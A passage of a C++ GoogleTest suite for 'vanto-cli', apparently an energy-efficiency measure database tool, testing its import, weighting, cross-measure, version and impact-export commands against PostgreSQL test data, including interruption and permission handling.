            "IF NEW.\"MeasureID\" = 'RCLW-001' THEN RAISE EXCEPTION 'refused for the test'; END IF; "
            "RETURN NEW; END $$");
    db.exec("CREATE TRIGGER refuse_rows BEFORE INSERT ON meas.\"MeasEnImp\" FOR EACH ROW "
            "EXECUTE FUNCTION pg_temp.refuse()");
    const qlonglong oldRows = rows("RCLW-001");
    const CliRun run = cli({"meas-en-imp", "--update", "--measure", "RCLW-001", "--measure", "CLEDFIX-002"});
    EXPECT_EQ(run.exitCode, 2) << run.all();
    EXPECT_NE(run.err.find("1 measures failed and keep their old rows"), std::string::npos) << run.err;
    EXPECT_NE(run.err.find(": RCLW-001"), std::string::npos) << run.err;
    EXPECT_EQ(rows("RCLW-001"), oldRows);
    EXPECT_EQ(rows("CLEDFIX-002", "\"MeasQualifier\" = 'old'"), 0);
    EXPECT_TRUE(errorLog().startsWith("RCLW-001: first Error inserting into db for this measure: RCLW-001,"))
        << errorLog().toStdString();
}

TEST_F(CliMeasEnImp, TheDownloadHoldsTheRowsOfTheImpactsExport) {
    const CliRun run = cli({"meas-en-imp", "--out", path("m.csv"), "--measure", "CLEDFIX-002"});
    ASSERT_EQ(run.exitCode, 0) << run.all();
    const CliRun impacts = cli({"impacts", "--measure", "CLEDFIX-002", "--out", path("i.csv")});
    ASSERT_EQ(impacts.exitCode, 0) << impacts.all();
    const QStringList lines = QString::fromStdString(read(path("m.csv"))).split("\r\n");
    EXPECT_EQ(lines.first(), measEnImpColumnLine());
    // The keys PA, BldgType, BldgVint, BldgHVAC, BldgLoc of each row, in both files.
    QStringList fromTable;
    for (const QString& line : lines.mid(1, lines.size() - 2))
        fromTable << line.split(',').mid(5, 5).join('|');
    QStringList fromImpacts;
    const QStringList impactLines = QString::fromStdString(dataLines(read(path("i.csv")))).split("\r\n");
    for (const QString& line : impactLines) {
        if (line.isEmpty())
            continue;
        QStringList f = line.mid(1, line.size() - 3).split("\",\"");
        fromImpacts << f.mid(4, 5).join('|');
    }
    fromTable.sort();
    fromImpacts.sort();
    ASSERT_FALSE(fromImpacts.isEmpty());
    EXPECT_EQ(fromTable, fromImpacts);
    EXPECT_EQ(rows("CLEDFIX-002", "\"MeasQualifier\" = 'old'"), 1); // the table is not touched
}

TEST_F(CliMeasEnImp, CtrlCStopsBetweenMeasuresWithNoMeasureHalfDone) {
    // Each measure starts with its old row alone, and its rows take a while to write, so the run
    // lasts a few seconds.
    db.exec("DELETE FROM meas.\"MeasEnImp\" WHERE \"MeasQualifier\" IS DISTINCT FROM 'old'");
    db.exec("CREATE FUNCTION pg_temp.slow() RETURNS trigger LANGUAGE plpgsql AS $$ BEGIN "
            "PERFORM pg_sleep(0.4); RETURN NULL; END $$");
    db.exec("CREATE TRIGGER refuse_rows AFTER INSERT ON meas.\"MeasEnImp\" FOR EACH STATEMENT "
            "EXECUTE FUNCTION pg_temp.slow()");
    QProcess process;
    startCli(process, {"meas-en-imp", "--update"});
    process.setReadChannel(QProcess::StandardError);
    QByteArray err;
    // The second progress line comes a second after the first.
    while (err.count("vanto-cli: measure ") < 2 && process.state() == QProcess::Running) {
        process.waitForReadyRead(30000);
        err += process.readAllStandardError();
    }
    ASSERT_EQ(err.count("vanto-cli: measure "), 2) << err.toStdString();
    ::kill(static_cast<pid_t>(process.processId()), SIGINT);
    ASSERT_TRUE(process.waitForFinished(60000));
    err += process.readAllStandardError();
    EXPECT_EQ(process.exitCode(), 130) << err.toStdString();
    EXPECT_TRUE(err.contains("interrupted; ")) << err.toStdString();
    // Each measure has either its old row alone or new rows alone; the first was done.
    EXPECT_EQ(db.queryValue(
                    "SELECT count(*) FROM (SELECT \"MeasureID\" FROM meas.\"MeasEnImp\" GROUP BY 1 "
                    "HAVING bool_or(\"MeasQualifier\" = 'old') AND bool_or(\"MeasQualifier\" <> 'old')) AS x")
                  .toLongLong(),
              0);
    EXPECT_GT(
        db.queryValue(
              "SELECT count(DISTINCT \"MeasureID\") FROM meas.\"MeasureExt\" m WHERE \"Index\" <> 0 "
              "AND NOT EXISTS (SELECT 1 FROM meas.\"MeasEnImp\" x WHERE x.\"MeasureID\" = m.\"MeasureID\" "
              "AND x.\"MeasQualifier\" = 'old')")
            .toLongLong(),
        0);
}

// --- weight and xmeasure: the dry run's rows are the rows a store writes.

// The first 28 fields (the stored columns) of each data line of an export file.
QStringList storedFieldsOfLines(const std::string& text) {
    QStringList lines;
    for (const QString& line : QString::fromStdString(dataLines(text)).split("\r\n", Qt::SkipEmptyParts))
        lines << (line.endsWith("\",") ? line.chopped(2) : line).split("\",\"").mid(0, 28).join("\",\"");
    return lines;
}

class CliWeights : public Cli {
protected:
    void SetUp() override {
        Cli::SetUp();
        if (!demoData)
            GTEST_SKIP() << "no demo data";
        writePgpass({{test::demoAccount("PublicUser"), test::demoAccount("PublicPassword")},
                     {"TARNop", test::demoAccount("OperatorPassword")}});
        writeSettings("[LogIn]\nUser=TARNop\nPassword=none\n");
        db.exec("CREATE TEMP TABLE cli_backup AS SELECT * FROM exante.\"EnergyImpact\" "
                "WHERE \"EnergyImpactID\" LIKE 'RHPUMP-001-%' OR \"EnergyImpactID\" = 'XLEDPRG-001'");
    }
    void TearDown() override {
        if (demoData)
            restore();
        Cli::TearDown();
    }
    void restore() {
        Transaction restore(db);
        db.exec("DELETE FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" LIKE 'RHPUMP-001-%' OR "
                "\"EnergyImpactID\" = 'XLEDPRG-001'");
        db.exec("INSERT INTO exante.\"EnergyImpact\" SELECT * FROM cli_backup");
        restore.commit();
    }
    QString checksum() {
        return db
            .queryValue(
                "SELECT md5(string_agg(t::text, ',' ORDER BY t::text)) FROM exante.\"EnergyImpact\" t")
            .toString();
    }
};

TEST_F(CliWeights, WeightDryRunWritesTheRowsThatStoreThenStores) {
    const QString before = checksum();
    const QStringList weight{"weight", "--measure", "RHPUMP-001", "--groups", "ResVintEx", "--all-vintages"};
    const CliRun dry = cli(weight + QStringList{"--out", path("dry.csv")});
    ASSERT_EQ(dry.exitCode, 0) << dry.err;
    EXPECT_EQ(checksum(), before) << "a dry run changes nothing";
    const QStringList rows = storedFieldsOfLines(read(path("dry.csv")));
    ASSERT_GT(rows.size(), 100);
    EXPECT_NE(
        dry.err.find(QString("%1 weighted rows of 1 measures not stored").arg(rows.size()).toStdString()),
        std::string::npos)
        << dry.err;
    EXPECT_TRUE(rows.first().contains("\"SCE\",") && rows.first().contains("\"Ex\","))
        << rows.first().toStdString();

    const CliRun stored = cli(weight + QStringList{"--store", "--out", path("stored.csv")});
    ASSERT_EQ(stored.exitCode, 0) << stored.err;
    EXPECT_EQ(storedFieldsOfLines(read(path("stored.csv"))), rows);
    EXPECT_NE(checksum(), before);

    const CliRun back =
        cli({"impacts", "--measure", "RHPUMP-001", "--all-vintages", "--out", path("back.csv")});
    ASSERT_EQ(back.exitCode, 0) << back.err;
    const QStringList served = storedFieldsOfLines(read(path("back.csv")));
    const QSet<QString> server(served.begin(), served.end());
    for (const QString& row : rows)
        ASSERT_TRUE(server.contains(row)) << row.toStdString();
}

// The next measures' impacts loaded ahead on extra connections: the same rows written to the file
// and stored as with every statement on the main connection.
TEST_F(CliWeights, LoadedAheadTheRowsWrittenAndStoredAreThoseOfOneStatementAtATime) {
    const QString before = checksum();
    const QStringList all{"weight", "--all", "--all-vintages"};
    const CliRun one = cli(all + QStringList{"--connections", "0", "--out", path("one.csv")});
    ASSERT_EQ(one.exitCode, 0) << one.err;
    const CliRun ahead = cli(all + QStringList{"--connections", "3", "--out", path("ahead.csv")});
    ASSERT_EQ(ahead.exitCode, 0) << ahead.err;
    const std::string rows = dataLines(read(path("one.csv")));
    EXPECT_GT(std::count(rows.begin(), rows.end(), '\n'), 100);
    EXPECT_EQ(dataLines(read(path("ahead.csv"))), rows);
    EXPECT_EQ(checksum(), before);

    QStringList stored;
    for (const char* connections : {"0", "3"}) {
        restore();
        const CliRun run = cli({"weight", "--measure", "RHPUMP-001", "--groups", "ResVintEx",
                                "--all-vintages", "--store", "--connections", connections});
        ASSERT_EQ(run.exitCode, 0) << run.err;
        stored << checksum();
    }
    EXPECT_NE(stored[0], before);
    EXPECT_EQ(stored[1], stored[0]);
}

TEST_F(CliWeights, APublicAccountStoresNothing) {
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n");
    const QString before = checksum();
    const CliRun run = cli({"weight", "--measure", "RHPUMP-001", "--groups", "ResVintEx", "--all-vintages",
                            "--store", "--out", path("public.csv")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_NE(run.err.find("rezavavev is no operator account: nothing is stored"), std::string::npos)
        << run.err;
    EXPECT_EQ(checksum(), before);
    EXPECT_GT(storedFieldsOfLines(read(path("public.csv"))).size(), 100);
    const CliRun noOut = cli({"weight", "--measure", "RHPUMP-001"});
    EXPECT_EQ(noOut.exitCode, 1);
    EXPECT_NE(noOut.err.find("--out FILE is required unless the rows are stored"), std::string::npos);
}

TEST_F(CliWeights, XmeasureDryRunWritesTheRowsThatStoreThenStores) {
    const QStringList xm{"xmeasure", "--id", "XLEDPRG-001", "--types", "Standard,Component"};
    const QString before = checksum();
    const CliRun dry = cli(xm + QStringList{"--out", path("xdry.csv")});
    ASSERT_EQ(dry.exitCode, 0) << dry.err;
    EXPECT_EQ(checksum(), before);
    const QStringList rows = storedFieldsOfLines(read(path("xdry.csv")));
    ASSERT_GT(rows.size(), 100);
    const CliRun stored = cli(xm + QStringList{"--store", "--out", path("xstored.csv")});
    ASSERT_EQ(stored.exitCode, 0) << stored.err;
    EXPECT_EQ(storedFieldsOfLines(read(path("xstored.csv"))), rows);
    EXPECT_EQ(
        db.queryValue("SELECT count(*) FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" = 'XLEDPRG-001'")
            .toLongLong(),
        rows.size());
    const CliRun back = cli({"impacts", "--measure", "XLEDPRG-001", "--out", path("xback.csv")});
    ASSERT_EQ(back.exitCode, 0) << back.err;
    const QStringList served = storedFieldsOfLines(read(path("xback.csv")));
    const QSet<QString> server(served.begin(), served.end());
    for (const QString& row : rows)
        ASSERT_TRUE(server.contains(row)) << row.toStdString() << "\n" << served.value(0).toStdString();
}

TEST_F(CliWeights, XmeasureLoadedAheadWritesAndStoresTheRowsOfOneStatementAtATime) {
    const QString before = checksum();
    const QStringList xm{"xmeasure", "--all", "--types", "Standard,Component"};
    QStringList written;
    QStringList err;
    for (const char* connections : {"0", "3"}) {
        const QString out = path(QStringLiteral("x%1.csv").arg(connections));
        const CliRun dry = cli(xm + QStringList{"--connections", connections, "--out", out});
        ASSERT_EQ(dry.exitCode, 0) << dry.err;
        written << QString::fromStdString(dataLines(read(out)));
        err << QString::fromStdString(dry.err).replace(out, "OUT");
    }
    EXPECT_GT(written[0].count("\r\n"), 100);
    EXPECT_EQ(written[1], written[0]);
    EXPECT_EQ(err[1].toStdString(), err[0].toStdString());
    EXPECT_EQ(checksum(), before);

    QStringList stored;
    for (const char* connections : {"0", "3"}) {
        restore();
        const CliRun run = cli({"xmeasure", "--id", "XLEDPRG-001", "--types", "Standard,Component", "--store",
                                "--connections", connections});
        ASSERT_EQ(run.exitCode, 0) << run.err;
        stored << checksum();
    }
    EXPECT_NE(stored[0], before);
    EXPECT_EQ(stored[1], stored[0]);
}

// A second store of the same weighting runs as the first: a weighted row stored before that the
// load does not show (PA "All", location "IOU") is overwritten, not added a second time (which
// the table's key refused: "duplicate key ... already exists", exit 2).
TEST_F(CliWeights, ASecondStoreOfTheSameWeightingOverwritesTheRowsItStoredBefore) {
    const auto stored = [this] {
        return db
            .queryValue(
                R"(SELECT count(*) FROM exante."EnergyImpact" WHERE "EnergyImpactID" LIKE 'RHPUMP-001-%')")
            .toLongLong();
    };
    const QStringList weight{"weight", "--measure", "RHPUMP-001", "--all-vintages", "--store"};
    const CliRun first = cli(weight);
    ASSERT_EQ(first.exitCode, 0) << first.err;
    const qlonglong once = stored();
    ASSERT_GT(db.queryValue(R"(SELECT count(*) FROM exante."EnergyImpact" WHERE "EnergyImpactID" LIKE
                'RHPUMP-001-%' AND "PA" = 'All' AND "Flag" = 2)")
                  .toInt(),
              0)
        << "the run makes rows the next load does not show";
    const CliRun second = cli(weight);
    EXPECT_EQ(second.exitCode, 0) << second.err;
    EXPECT_EQ(second.err.find("duplicate key"), std::string::npos) << second.err;
    EXPECT_EQ(stored(), once) << "every row of the second run replaced one of the first";
}

// The default options leave Component measures out of the list: the cross-measure's components
// are missing, so its impacts are left as they were and the run says so (exit 2).
TEST_F(CliWeights, XmeasureWithoutItsComponentsReplacesNothing) {
    const QString before = checksum();
    const qlonglong rows =
        db.queryValue("SELECT count(*) FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" = 'XLEDPRG-001'")
            .toLongLong();
    ASSERT_GT(rows, 0);
    const CliRun run = cli({"xmeasure", "--id", "XLEDPRG-001", "--store"});
    EXPECT_EQ(run.exitCode, 2) << run.err;
    EXPECT_NE(run.err.find("Cross-measure impacts of XLEDPRG-001 not replaced: no impacts of the component "
                           "measure(s) XLEDCMP-001, XLEDCMP-002, XLEDCMP-003"),
              std::string::npos)
        << run.err;
    EXPECT_EQ(checksum(), before);
    EXPECT_EQ(
        db.queryValue("SELECT count(*) FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" = 'XLEDPRG-001'")
            .toLongLong(),
        rows);
}

TEST_F(CliWeights, CtrlCStopsBetweenMeasuresWithNothingWritten) {
    const QString before = checksum();
    // The impact table of the water heaters locked, the run weights the measures before them and
    // then waits on their impacts: the interrupt lands mid-run however fast the machine, and the
    // run must not wait for the lock to end.
    const QString table = "IE_WtrHt_Res";
    ASSERT_GT(
        db.queryValue("SELECT count(*) FROM meas.\"MeasureExt\" WHERE \"IETableName\" = $1", {table}).toInt(),
        0);
    Connection locker;
    test::connectTo(locker, QStringLiteral("exante"));
    locker.exec("BEGIN; LOCK TABLE ie.\"" + table + "\" IN ACCESS EXCLUSIVE MODE");
    QProcess process;
    startCli(process,
             {"weight", "--all", "--all-vintages", "--types", "Standard,Component,Basis,Other", "--status",
              "Available,Proposed,NotAvailable,Other", "--connections", "0", "--out", path("all.csv")});
    const auto waiting = [&] {
        return db.queryValue("SELECT count(*) FROM pg_stat_activity WHERE usename = 'TARNop' AND "
                             "wait_event_type = 'Lock' AND position($1 in query) > 0",
                             {table})
                   .toInt() > 0;
    };
    for (int i = 0; i < 1200 && !waiting() && process.state() == QProcess::Running; ++i)
        process.waitForFinished(50);
    ASSERT_EQ(process.state(), QProcess::Running) << process.readAllStandardError().toStdString();
    ASSERT_TRUE(waiting()) << "the run never reached the locked table";
    ::kill(static_cast<pid_t>(process.processId()), SIGINT);
    const bool finished = process.waitForFinished(60000);
    locker.rollback();
    ASSERT_TRUE(finished || process.waitForFinished(60000));
    const QString err = QString::fromUtf8(process.readAllStandardError());
    EXPECT_TRUE(finished) << "the interrupted run waited for the lock: " << err.toStdString();
    EXPECT_EQ(process.exitCode(), 130) << err.toStdString();
    const QRegularExpressionMatch stopped =
        QRegularExpression("interrupted after (\\d+) of (\\d+) measures; nothing written").match(err);
    ASSERT_TRUE(stopped.hasMatch()) << err.toStdString();
    EXPECT_GT(stopped.captured(1).toInt(), 0) << "measures before the locked table were weighted";
    EXPECT_LT(stopped.captured(1).toInt(), stopped.captured(2).toInt());
    EXPECT_FALSE(QFile::exists(path("all.csv")));
    EXPECT_EQ(checksum(), before);
}

} // namespace

// vanto-cli version over a register of the test's own in the scratch database.
class CliVersion : public Cli {
protected:
    void SetUp() override {
        Cli::SetUp();
        test::connectScratch(admin);
        admin.exec("CREATE SCHEMA IF NOT EXISTS spt");
        admin.exec("DROP TABLE IF EXISTS spt.\"rezavavev\"");
        admin.exec("CREATE TABLE spt.\"rezavavev\" (\"version\" text PRIMARY KEY, \"index\" integer NOT NULL "
                   "UNIQUE, \"compindex\" integer NOT NULL, \"updateURL\" text, \"comment\" text)");
        const QString role = admin.escapeIdentifier(test::kScratchRole);
        admin.exec("GRANT USAGE ON SCHEMA spt TO " + role);
        admin.exec("GRANT SELECT ON spt.\"rezavavev\" TO " + role);
    }

    CliRun version() const {
        return cli(
            {"version", "--database", test::kScratchDb, "--user", test::kScratchRole, "--no-settings"});
    }

    Connection admin;
};

TEST_F(CliVersion, PrintsTheVersionAndTheRegistersVerdict) {
    admin.exec("INSERT INTO spt.\"rezavavev\" VALUES ('2.4.7', 5, 2, 'https://example.org/a.zip', 'ours')");
    CliRun run = version();
    EXPECT_EQ(run.exitCode, 0) << run.all();
    EXPECT_EQ(run.out, "VANTO 2.4.7\nverdict: usable\n");

    admin.exec("INSERT INTO spt.\"rezavavev\" VALUES ('2.4.9', 6, 2, 'https://example.org/b.zip', 'fixes')");
    run = version();
    EXPECT_EQ(run.exitCode, 0) << run.all();
    EXPECT_EQ(run.out, "VANTO 2.4.7\nverdict: usable\nThere is a newer version of VANTO registered with the "
                       "central database: \"2.4.9\": ours\n\nThis program (version \"2.4.7\") is compatible "
                       "with this database, but you should update soon, as some features may not fully "
                       "function. (see \"Help\" on the main menu)\n");

    admin.exec("INSERT INTO spt.\"rezavavev\" VALUES ('2.5.0', 7, 3, 'https://example.org/c.zip', 'layout')");
    run = version();
    EXPECT_EQ(run.exitCode, 2) << run.all();
    EXPECT_EQ(run.out, "VANTO 2.4.7\nverdict: locked out\nThe oldest VANTO that is compatible with this "
                       "database is \"2.5.0\".\n\nThis program is version \"2.4.7\". You will need to update "
                       "the program.\n");
}

TEST_F(CliVersion, WithoutARegisterOrAServerItIsAConnectionError) {
    admin.exec("DROP TABLE spt.\"rezavavev\"");
    CliRun run = version();
    EXPECT_EQ(run.exitCode, 2) << run.all();
    EXPECT_EQ(run.out, "VANTO 2.4.7\n");
    EXPECT_NE(run.err.find("database error: "), std::string::npos) << run.err;
    EXPECT_NE(run.err.find("(42P01)"), std::string::npos) << run.err;

    run = cli({"version", "--server", "/nonexistent/vanto-no-server", "--no-settings"});
    EXPECT_EQ(run.exitCode, 2) << run.all();
    EXPECT_EQ(run.out, "VANTO 2.4.7\n");
}

TEST_F(CliVersion, HelpAndUsage) {
    CliRun run = cli({"version", "--help"});
    EXPECT_EQ(run.exitCode, 0);
    EXPECT_EQ(run.out.rfind("usage: vanto-cli version [OPTIONS]", 0), 0u) << run.out;
    EXPECT_NE(run.out.find("--database VALUE"), std::string::npos) << run.out;
    run = cli({"version", "extra"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("unexpected argument extra"), std::string::npos) << run.err;
    EXPECT_NE(cli({"--help"}).out.find("  version "), std::string::npos);
}

// The window's impacts tab loads through EnergyImpacts, vanto-cli impacts through the operations
// layer: for a measure of each calculation type both give the same rows, written out the same way.
TEST_F(Cli, TheWindowsImpactLoadAndTheCommandLineGiveTheSameRowsForEveryCalculationType) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    // Every status and measure type, as --status and --types below ask of vanto-cli.
    SelectionOptions options;
    options.notAvailable = options.statusOther = true;
    options.component = options.basis = options.measTypeOther = true;
    const QStringList shown{"--status", "Available,Proposed,NotAvailable,Other", "--types",
                            "Standard,Component,Basis,Other"};
    BrowseServices services;
    services.connection = &db;
    services.options = &options;
    MeasureList list(services);
    ASSERT_TRUE(list.load());
    EnergyImpacts window(services);
    const std::vector<std::array<QString, 3>> cases{
        {"RCLW-001", "Tier2", "Standard"},         {"CCHILL-001", "Post2016", "Scaled"},
        {"CLEDLMP-001", "Std_OS", "Scaled"},       {"CCASE-001", "None", "DirectIE"},
        {"CLEDSIE-001", "None", "ScaledDirectIE"}, {"XLEDPRG-001", "None", "CrossMeasWtd"},
    };
    for (const auto& [measure, qualifier, calcType] : cases) {
        SCOPED_TRACE(measure.toStdString());
        QString message;
        ASSERT_TRUE(list.loadImpMeasure(measure, qualifier, message)) << message.toStdString();
        const MeasureImpactSource source = impactSourceFor(list.panel(), options);
        ASSERT_EQ(source.request.enImpCalcType, calcType);
        ASSERT_EQ(window.LoadEnergyImpacts(source, false, {}, {}, false), ImpactLoadResult::Opened);
        ASSERT_GT(window.dataSet().recordCount(), 0);
        ExportDataSetToCSV(path("window.csv"), false, window.dataSet(), "EnImpact", header(options),
                           CsvExportRules::energyImpacts(std::nullopt));
        QStringList args = QStringList{"impacts", "--measure", measure, "--out", path("cli.csv")} + shown;
        if (qualifier != QLatin1String("None"))
            args << "--qualifier" << qualifier;
        const CliRun run = cli(args);
        ASSERT_EQ(run.exitCode, 0) << run.err;
        EXPECT_EQ(withoutTimestamp(read(path("cli.csv"))), withoutTimestamp(read(path("window.csv"))));
    }

    // The stored rows a Standard measure shows, counted on the server: its PA and "Any", the
    // vintages New, Ex and Any, flagged rows of known building types, vintages and locations.
    const qint64 stored =
        db.queryValue(
              "SELECT count(*) FROM exante.\"EnergyImpact\" e JOIN spt.\"PA\" p ON p.\"PA\" = e.\"PA\" "
              "JOIN applic.\"BldgType\" t ON t.\"BldgType\" = e.\"BldgType\" "
              "JOIN applic.\"BldgVint\" v ON v.\"BldgVint\" = e.\"BldgVint\" "
              "JOIN applic.\"BldgLoc\" l ON l.\"BldgLoc\" = e.\"BldgLoc\" "
              "WHERE \"EnergyImpactID\" = 'RCLW-001-T2' AND \"Version\" = 'ExAnte2015' AND \"Flag\" > 0 "
              "AND e.\"BldgVint\" IN ('New', 'Ex', 'Any') AND e.\"PA\" IN ('SDG', 'Any')")
            .toLongLong();
    ASSERT_TRUE(cli({"impacts", "--measure", "RCLW-001", "--qualifier", "Tier2", "--out", path("std.csv")})
                    .exitCode == 0);
    const std::string rows = dataLines(read(path("std.csv")));
    EXPECT_EQ(static_cast<qint64>(std::count(rows.begin(), rows.end(), '\n')), stored);
    EXPECT_GT(stored, 10);
}
